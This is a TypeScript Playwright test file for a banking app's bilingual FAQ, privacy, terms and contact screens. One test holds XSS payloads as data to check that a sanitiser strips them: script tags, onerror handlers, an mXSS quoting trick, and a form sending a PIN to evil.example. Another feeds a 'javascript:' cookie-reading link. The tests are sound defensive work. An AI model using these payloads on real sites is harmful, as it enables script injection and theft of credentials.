import type { Page } from "playwright-core";
import { describe, expect, it } from "vitest";
import { useApp } from "./harness";

const app = useApp();

type Lang = "en" | "ar";

const navigate = (page: Page, screen: string, inputs: Record<string, unknown> = {}) =>
  page.evaluate(([s, i]) => (window as any).__vesk.navigate(s, i), [screen, inputs] as const);

/** Opens the app in a language: Arabic is chosen with the terms screen's language button. */
async function openIn(lang: Lang, init?: (page: Page) => Promise<void>) {
  const page = await app.open("/ZEV_VESK/frmTermsCondition");
  await init?.(page);
  await page.waitForFunction(() => (document.getElementById("Terms")?.textContent ?? "").length > 0);
  if (lang === "ar") {
    await page.click("#btnArabic");
    await page.waitForFunction(() => document.documentElement.dir === "rtl" && /الشروط/.test(document.getElementById("Terms")?.textContent ?? ""));
  }
  return page;
}

const text = (page: Page, selector: string) => page.locator(selector).first().innerText();

const PAGES = [
  { screen: "frmFAQ", id: "Faq", inputs: { varDestn: "moreOptions", Login: true }, en: "Getting started", ar: "البدء" },
  { screen: "frmPrivacyPolicy", id: "Privacy", inputs: {}, en: "Your privacy", ar: "خصوصيتك" },
  { screen: "frmTermsCondition", id: "Terms", inputs: {}, en: "Terms and conditions of VESK Mobile Banking", ar: "الشروط والأحكام الخاصة" },
];

describe.each(["en", "ar"] as const)("information screens (%s)", (lang) => {
  it.each(PAGES)("$screen shows the sandbox's text in the chosen language", async ({ screen, id, inputs, en, ar }) => {
    const page = await openIn(lang);
    await navigate(page, screen, inputs);
    const sel = `[data-screen="${screen}"] #${id}`;
    await page.waitForSelector(`${sel} h2`);
    expect(await text(page, sel)).toContain(lang === "en" ? en : ar);
    expect(await text(page, sel)).not.toContain(lang === "en" ? ar : en);
    expect(await page.evaluate(() => document.documentElement.dir)).toBe(lang === "ar" ? "rtl" : "ltr");
    const log = await app.requestLog();
    const call = log.filter((e) => e.path === `screenservices/ZEV_VESK/Common/${screen}/ActionGet_StaticContent`).at(-1);
    expect(call?.inputs).toEqual({ countryCode: "LI", language: lang === "en" ? "US" : "AR" });
  });

  it("shows server markup without its script element, handlers, styles or forms", async () => {
    const hostile =
      '<h2>Questions</h2><script>window.__pwned = "script"</script>' +
      '<img id="pic" alt="" src="/ZEV_VESK/img/ZEV_VESK.AppLogo.48.png" onerror="window.__pwned = \'img\'">' +
      // The quoting trick: a text-level rename misread it; DOMPurify reads it as the browser does.
      '<svg></p><style><a id="</style><img src=1 onerror=window.__pwned=\'trick\'>">' +
      '<style>body { display: none }</style><div id="over" style="position:fixed;inset:0">cover</div>' +
      '<form action="https://evil.example/"><input id="fake" name="pin"></form><img id="pixel" src="http://track.example/p.gif">' +
      '<p id="tail">Still here</p>';
    // The page's policy reports each handler and style it blocks as soon as the sanitiser parses the markup.
    app.allowConsoleError(/(Executing inline event handler|Applying inline style) violates the following Content Security Policy/);
    const page = await openIn(lang);
    await page.route("**/Common/frmFAQ/ActionGet_StaticContent", (route) =>
      route.fulfill({
        contentType: "application/json",
        body: JSON.stringify({ data: { Get_StaticContentResult: { FaqContent: { TermsAndConditions: [{ Key: "FAQ", Value: hostile }] } } } }),
      }),
    );
    await navigate(page, "frmFAQ", { varDestn: "moreOptions", Login: true });
    await page.waitForSelector('[data-screen="frmFAQ"] #Faq #tail');
    expect(await page.locator("#Faq script").count()).toBe(0);
    expect(await page.locator("#Faq img#pic").count()).toBe(1);
    expect(await page.locator("#Faq [onerror]").count()).toBe(0);
    expect(await page.locator("#Faq style, #Faq [style], #Faq form, #Faq input").count()).toBe(0);
    expect(await page.locator("#Faq img#pixel").getAttribute("src")).toBeNull();
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined();
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe("none");
  });

  it("the contact page shows the contact details, the icon rows and the online items", async () => {
    const page = await openIn(lang);
    await navigate(page, "frmContactUs2", { varDestn: "contactus", Login: true, VarTitle: lang === "en" ? "Contact us" : "اتصل بنا" });
    await page.waitForSelector("#ContactPage [data-member='Telephone']");
    const details = await text(page, "#ContactPage .info-details");
    expect(details).toContain(lang === "en" ? "Customer care" : "خدمة العملاء");
    expect(details).toContain(lang === "en" ? "care@veskbank.example" : "البريد الإلكتروني");
    // The telephone text comes back divided into its numbers.
    expect(await page.locator("[data-member='Telephone'] dd").allInnerTexts()).toEqual(["+000 1700 0000", "+000 1700 0001"]);
    const rows = await page.locator("#ContactPage [data-icon-id] .info-row-label").allInnerTexts();
    expect(rows).toEqual(lang === "en" ? ["Call customer care", "Email us", "Visit a branch", "Instagram", "LinkedIn", "YouTube"] : ["اتصل بخدمة العملاء", "راسلنا بالبريد الإلكتروني", "زر أحد الفروع", "إنستغرام", "لينكدإن", "يوتيوب"]);
    for (const id of ["#btnVideoCall", "#btnWebsite", "#btnTwitter"]) expect(await page.locator(id).isVisible()).toBe(true);
    expect(await text(page, ".layout-header h1")).toBe(lang === "en" ? "Contact us" : "اتصل بنا");
  });

  it("the more-options page shows its entries and an entry opens its screen", async () => {
    const page = await openIn(lang);
    await navigate(page, "frmContactUs2", { varDestn: "moreOptions", Login: true, VarTitle: "" });
    await page.waitForSelector("#MoreOptionsPage [data-more-id]");
    const names = await page.locator("#MoreOptionsPage .info-row-label").allInnerTexts();
    expect(names).toHaveLength(7);
    expect(names[0]).toBe(lang === "en" ? "FAQ" : "الأسئلة الشائعة");
    expect(await page.locator("#MoreOptionsPage img.info-row-icon").count()).toBe(7);
    await page.locator("#MoreOptionsPage [data-more-id='1'] button").click();
    await page.waitForSelector('[data-screen="frmFAQ"] #Faq h2');
    // Back from the FAQ returns to the more-options page.
    await page.locator('[data-screen="frmFAQ"] .layout-header .icon-btn').click();
    await page.waitForSelector('[data-screen="frmContactUs2"] #MoreOptionsPage');
  });

  it.each([
    ["http:", "http://video.veskbank.example/call"],
    ["javascript:", "javascript:alert(document.cookie)"],
  ])("refuses a video-call address with %s and traces it", async (_n, address) => {
    const page = await openIn(lang, async (p) => {
      await p.evaluate(() => {
        (window as any).__opened = [];
        window.open = ((url: string) => {
          (window as any).__opened.push(String(url));
          return null;
        }) as typeof window.open;
      });
    });
    await page.route("**/Common/frmContactUs2/ActionGet_VideoCall_URL", (route) =>
      route.fulfill({ contentType: "application/json", body: JSON.stringify({ data: { VideoURL: address } }) }),
    );
    await navigate(page, "frmContactUs2", { varDestn: "contactus", Login: true, VarTitle: "" });
    await page.waitForSelector("#btnVideoCall");
    await page.waitForFunction(() => !document.querySelector(".busy-overlay"));
    await page.click("#btnVideoCall");
    await page.waitForFunction(() =>
      (window as any).__vesk.logLines().some((l: { text: string }) => l.text.includes("frmContactUs2.OnClickVideoCall | address refused")),
    );
    expect(await page.evaluate(() => (window as any).__opened)).toEqual([]);
    expect(await page.locator(".feedback-message").count()).toBe(0);
    // The website, an https: address, still opens.
    await page.click("#btnWebsite");
    await page.waitForFunction(() => (window as any).__opened.length === 1);
    expect(await page.evaluate(() => (window as any).__opened)).toEqual([`https://www.veskbank.example/${lang}/`]);
  });
});
